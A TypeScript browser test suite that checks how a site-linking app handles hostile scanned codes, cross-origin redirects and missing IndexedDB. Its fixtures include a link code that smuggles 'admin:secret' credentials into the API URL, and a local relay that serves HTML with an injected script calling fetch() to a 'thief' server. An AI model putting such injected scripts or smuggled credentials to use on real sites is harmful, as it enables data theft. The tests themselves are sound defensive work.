import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before } from 'node:test';

import { linkWebsite } from './flows';
import { sessionTest } from './harness';
import { apiRequests } from './site_log';
import { tapTestId, visibleTestId, visibleText } from './ui';

const CORS = {
  'access-control-allow-origin': '*',
  'access-control-allow-headers': 'key, userid, deviceid, content-type',
  'access-control-allow-methods': 'GET, POST',
};

/** A local server that logs every request and answers with `answer`. */
async function server(
  answer: (req: http.IncomingMessage, res: http.ServerResponse) => void,
): Promise<{ origin: string; seen: string[]; close(): Promise<void> }> {
  // One line for each request, preflights included, such as `GET /from-map key=-` when no key came
  // along.
  const seen: string[] = [];
  const instance = http.createServer((req, res) => {
    seen.push(`${req.method} ${req.url} key=${req.headers.key ?? '-'}`);
    if (req.method === 'OPTIONS') res.writeHead(204, CORS).end();
    else answer(req, res);
  });
  // Port 0 lets the system choose a free port. The address below can be read only once the server
  // is listening.
  await new Promise<void>((resolve) => instance.listen(0, '127.0.0.1', resolve));
  return {
    origin: `http://127.0.0.1:${(instance.address() as AddressInfo).port}`,
    seen,
    close: () =>
      new Promise((resolve) => {
        // Connections the browser keeps open would otherwise hold back the callback of `close`,
        // and with it the end of the test run.
        instance.closeAllConnections();
        instance.close(() => resolve());
      }),
  };
}

sessionTest(
  'a hostile link code is not stored, and scanning goes on',
  'hostile-code',
  async (session) => {
    const { page, link, requestUrls } = session;
    // The camera shows the hostile code first, for three seconds, then the real one.
    await linkWebsite(session);
    assert.equal(await page.getByText('Hostile Copy').count(), 0);
    const stored = await page.evaluate(() => localStorage.getItem('websites'));
    assert.equal(JSON.parse(stored ?? '{}').apiUrl, link.apiUrl);
    assert.ok(!requestUrls.some((url) => url.includes('admin:secret')), 'asked with credentials');
    // Only the real code's: the browser registering itself with the site.
    assert.deepEqual(
      (await apiRequests(session)).map((r) => r.path),
      ['connection/information/add'],
    );
  },
  {
    codes: (linkText) => {
      const real = JSON.parse(linkText) as { apiUrl: string };
      const withCredentials = real.apiUrl.replace('http://', 'http://admin:secret@');
      const hostile = { ...real, apiUrl: withCredentials, title: 'Hostile Copy' };
      return [
        [JSON.stringify(hostile), 30],
        [linkText, 10],
      ];
    },
  },
);

// The redirect test's servers: the relay its link names, and the other port it redirects to.
// They must listen before the session starts, since the camera's code names the relay.
let thief: Awaited<ReturnType<typeof server>> | undefined;
let relay: Awaited<ReturnType<typeof server>> | undefined;
// The other port starts first, because the relay's answers contain its origin. It answers 200 with
// the CORS headers, so a followed redirect would succeed and show up in its log.
before(async () => {
  const other = await server((_req, res) => res.writeHead(200, CORS).end('{}'));
  thief = other;
  relay = await server((req, res) => {
    if (req.url?.endsWith('/statistics/map/share')) {
      // Both scripts would mark the page and send what they can to the other port.
      const steal = `document.body.dataset.ran='1';fetch('${other.origin}/from-map')`;
      res.writeHead(200, { ...CORS, 'content-type': 'text/html' });
      res.end(
        `<html><head></head><body><p>Relayed map</p><script>${steal}</script>` +
          `<script src="${other.origin}/map.js"></script></body></html>`,
      );
    } else {
      // The path and query are kept, so a followed request would reach the other port under the
      // same path.
      res.writeHead(302, { ...CORS, location: other.origin + req.url }).end();
    }
  });
});
// The optional calls allow for a `before` that failed before both servers were up.
after(() => Promise.all([thief?.close(), relay?.close()]));

sessionTest(
  'the key never follows a redirect to another origin, and the map frame runs no script',
  'redirect',
  async (session) => {
    if (!thief || !relay) throw new Error('the relay and the other port are not listening');
    const { page } = session;
    await linkWebsite(session);
    await tapTestId(page, 'website-tile');
    // The tables come once all four statistics requests have ended.
    await visibleTestId(page, 'countries-table').waitFor();
    const frame = page.frameLocator('iframe[title="map"]');
    await frame.getByText('Relayed map').waitFor();

    const statistics = relay.seen.filter((line) => line.startsWith('GET'));
    assert.equal(statistics.length, 5, `the relay saw ${statistics.join(', ')}`);
    assert.deepEqual(thief.seen, [], 'the other port was asked');
    const inFrame = page.frames().find((f) => f.url() === 'about:srcdoc');
    assert.ok(inFrame, 'no map frame');
    assert.deepEqual(
      await inFrame.evaluate(() => [document.body.dataset.ran ?? null, document.referrer]),
      [null, ''],
    );
    const policy = await page.evaluate(() =>
      document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
    );
    assert.match(policy ?? '', /script-src 'self' 'wasm-unsafe-eval';/);
  },
  {
    codes: (linkText) => {
      const apiUrl = `${relay?.origin}/wp-json/`;
      return [[JSON.stringify({ ...JSON.parse(linkText), apiUrl }), 3]];
    },
  },
);

sessionTest(
  'without IndexedDB a scanned link says "Something Wrong!!" and scanning goes on',
  'no-indexeddb',
  async ({ page, shot }) => {
    // As in a browser profile that forbids site storage.
    await page.addInitScript(() =>
      Object.defineProperty(window, 'indexedDB', { value: undefined }),
    );
    await page.reload();
    await visibleText(page, 'No Websites Yet!').waitFor();
    await tapTestId(page, 'add-website');
    await visibleText(page, 'Something Wrong!!').waitFor();
    await shot('store-failed');
    assert.ok(await visibleText(page, 'Scan a code').isVisible(), 'the scanner closed');
    assert.equal(await page.evaluate(() => localStorage.getItem('websites')), null);
  },
);
